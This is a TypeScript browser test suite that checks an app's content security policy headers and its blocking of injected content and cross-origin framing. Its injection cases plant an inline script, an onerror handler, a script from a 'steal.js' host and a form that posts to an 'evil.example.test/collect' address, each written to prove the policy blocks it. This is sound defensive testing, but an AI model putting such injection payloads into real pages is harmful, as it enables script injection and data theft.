/*
 * Builds the app once into a temporary folder, serves it, and checks both that its content
 * security policy is delivered and that the browser enforces it. The injection cases open the app
 * through openCounting, which records violations, while the test of a normal start uses withPhone,
 * where a violation is a failure. A second small server supplies the foreign page for the framing
 * test. The build, the servers and the browser are shared, so each test opens and closes a context
 * of its own.
 */
import { mkdtempSync, readFileSync, rmSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { Browser, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { contentSecurityPolicy, policyOfPage } from '../tools/content-policy';
import { buildApp, startStaticAppServer, type StaticAppServer } from '../tools/static-app-server';
import { launchBrowser, phoneViewport, screen, withPhone } from './browser';

// The production build as a host serves it: the policy in index.html and in the headers, and what it stops.
let browser: Browser;
let server: StaticAppServer;
let work: string;
// a page of another origin (localhost against 127.0.0.1) that tries to frame the app
let framer: Server;
let framerUrl: string;

beforeAll(async () => {
  work = mkdtempSync(join(tmpdir(), 'content-policy-'));
  // The static server serves this folder, so the build has to be finished before it starts.
  // Building is also the long part of this hook, which has a limit of 180 s.
  await buildApp(join(work, 'build'));
  server = await startStaticAppServer(join(work, 'build'));
  browser = await launchBrowser();
  framer = createServer((_request, response) => {
    response.writeHead(200, { 'content-type': 'text/html' }).end(`<!doctype html><iframe id="app" src="${server.url}"></iframe>`);
  });
  // The port is chosen by the system and known only once the server listens, so address() must
  // wait for this. It would be a string for a pipe or socket path, which the check below rules out
  // for the type checker.
  await new Promise<void>((resolve) => framer.listen(0, '127.0.0.1', resolve));
  const address = framer.address();
  if (address === null || typeof address === 'string') throw new Error('no port');
  framerUrl = `http://localhost:${String(address.port)}/`;
}, 180_000);

afterAll(async () => {
  // The browser goes first: a server's close calls back only when its open connections have ended,
  // and a running browser may still hold some.
  await browser.close();
  await server.close();
  await new Promise((resolve) => framer.close(resolve));
  rmSync(work, { recursive: true, force: true });
});

/** Opens the built app in a context that counts what the policy blocks, for a test that expects some. */
async function openCounting(): Promise<{ readonly page: Page; readonly blocked: () => Promise<string[]>; close(): Promise<void> }> {
  const context = await browser.newContext({ viewport: phoneViewport });
  const page = await context.newPage();
  // An init script runs before the page's own scripts, so violations during start-up are recorded
  // too. It runs again on every navigation, which begins a new, empty list.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { blockedByPolicy: string[] }).blockedByPolicy = seen;
    // effectiveDirective names the specific directive, such as script-src-elem, even where the
    // policy itself only has script-src.
    document.addEventListener('securitypolicyviolation', (event) => seen.push(event.effectiveDirective));
  });
  await page.goto(server.url);
  await screen(page, 'HomeScreen').getByRole('button', { name: 'SIGN IN' }).waitFor();
  return {
    page,
    blocked: () => page.evaluate(() => [...(window as unknown as { blockedByPolicy: string[] }).blockedByPolicy]),
    close: () => context.close(),
  };
}

describe('the content security policy of the build', () => {
  it('is written into index.html and sent, with the other headers, on every answer', async () => {
    const meta = policyOfPage(readFileSync(join(work, 'build', 'index.html'), 'utf8'));
    expect(meta).toBe(contentSecurityPolicy());
    for (const path of ['', 'documents', 'manifest.webmanifest', 'service-worker.js']) {
      const answer = await fetch(new URL(path, server.url));
      // The path is part of the compared object so that a failure tells which address gave the
      // wrong status.
      expect({ path, status: answer.status }).toEqual({ path, status: 200 });
      // Browsers ignore frame-ancestors in a meta element, so the header has to be the page's
      // policy plus that one directive.
      expect(answer.headers.get('content-security-policy')).toBe(`${meta ?? ''}; frame-ancestors 'none'`);
      expect(answer.headers.get('x-content-type-options')).toBe('nosniff');
      expect(answer.headers.get('referrer-policy')).toBe('no-referrer');
      const permissions = answer.headers.get('permissions-policy') ?? '';
      // The closing comma requires at least a third entry; without one, the check of the rest
      // would pass on an empty list. With "camera=(self), geolocation=(self), usb=()" the slice
      // leaves "usb=()", an empty allow list.
      expect(permissions).toMatch(/^camera=\(self\), geolocation=\(self\), /);
      // nothing else is given to anyone
      expect(permissions.split(', ').slice(2).every((feature) => feature.endsWith('=()'))).toBe(true);
    }
    // The semicolon belongs to the check: it ends the directive, so no further source such as
    // 'unsafe-inline' can follow these two.
    expect(meta).toContain("script-src 'self' 'wasm-unsafe-eval';");
    expect(meta).toContain("object-src 'none'; base-uri 'none'");
  });

  it('lets the built app start, with its database and service worker, and blocks nothing of it', async () => {
    // the shared phone context fails on closing when the policy blocked anything
    await withPhone(browser, {}, async (context) => {
      const page = await context.newPage();
      await page.goto(server.url);
      await screen(page, 'HomeScreen').getByRole('button', { name: 'SIGN IN' }).waitFor();
      await page.evaluate(async () => {
        // ready settles only when a worker is active and never rejects, so a failed registration
        // shows as a timeout of the test.
        await navigator.serviceWorker.ready;
      });
    });
  });

  // Each row holds the title, the directive expected in the violation and a function that runs in
  // the page. The function is sent there as text, so it can use nothing from this file's scope.
  it.each([
    ['an inline script', 'script-src-elem', () => {
      const script = document.createElement('script');
      script.textContent = 'window.injected = true';
      document.body.append(script);
    }],
    ['an inline event handler', 'script-src-attr', () => {
      const holder = document.createElement('div');
      // The picture fails to load, so its onerror would set injected if the policy let inline
      // handlers run.
      holder.innerHTML = '<img src="/no-such-picture.png" onerror="window.injected = true">';
      document.body.append(holder);
    }],
    ['a script of another origin', 'script-src-elem', () => {
      const script = document.createElement('script');
      script.src = 'https://scripts.example.test/steal.js';
      document.body.append(script);
    }],
    ['a plug-in object', 'object-src', () => {
      const object = document.createElement('object');
      object.data = '/favicon.swf';
      document.body.append(object);
    }],
    ['a base address', 'base-uri', () => {
      const base = document.createElement('base');
      base.href = 'https://evil.example.test/';
      document.head.append(base);
    }],
    ['a form that posts elsewhere', 'form-action', () => {
      const form = document.createElement('form');
      form.action = 'https://evil.example.test/collect';
      form.method = 'post';
      document.body.append(form);
      form.submit();
    }],
  ])('blocks %s put into the page', async (_, directive, inject) => {
    const app = await openCounting();
    try {
      await app.page.evaluate(inject);
      // Violation events can arrive after the injecting call has returned, hence the poll.
      await expect.poll(app.blocked).toContain(directive);
      expect(await app.page.evaluate(() => (window as unknown as { injected?: boolean }).injected)).toBeUndefined();
      // A form that got through would have taken the page to another origin, and an accepted base
      // element would show in baseURI below.
      expect(new URL(app.page.url()).origin).toBe(new URL(server.url).origin);
      expect(await app.page.evaluate(() => document.baseURI)).toBe(server.url);
    } finally {
      await app.close();
    }
  });

  it('cannot be framed by a page of another origin', async () => {
    const context = await browser.newContext();
    try {
      const page = await context.newPage();
      const refused: string[] = [];
      page.on('console', (message) => {
        // The refusal is reported on the framing page's console, so messages naming the directive
        // are the evidence.
        if (message.text().includes('frame-ancestors')) refused.push(message.text());
      });
      await page.goto(framerUrl);
      await expect.poll(() => refused.length).toBeGreaterThan(0);
      const frame = page.frames().find((candidate) => candidate !== page.mainFrame());
      // A refused frame still exists but holds no app. count() does not wait, so it is read only
      // after the refusal was seen; a page without a child frame gives undefined and fails.
      expect(await frame?.locator('[data-screen="HomeScreen"]').count().catch(() => 0)).toBe(0);
    } finally {
      await context.close();
    }
  });
});
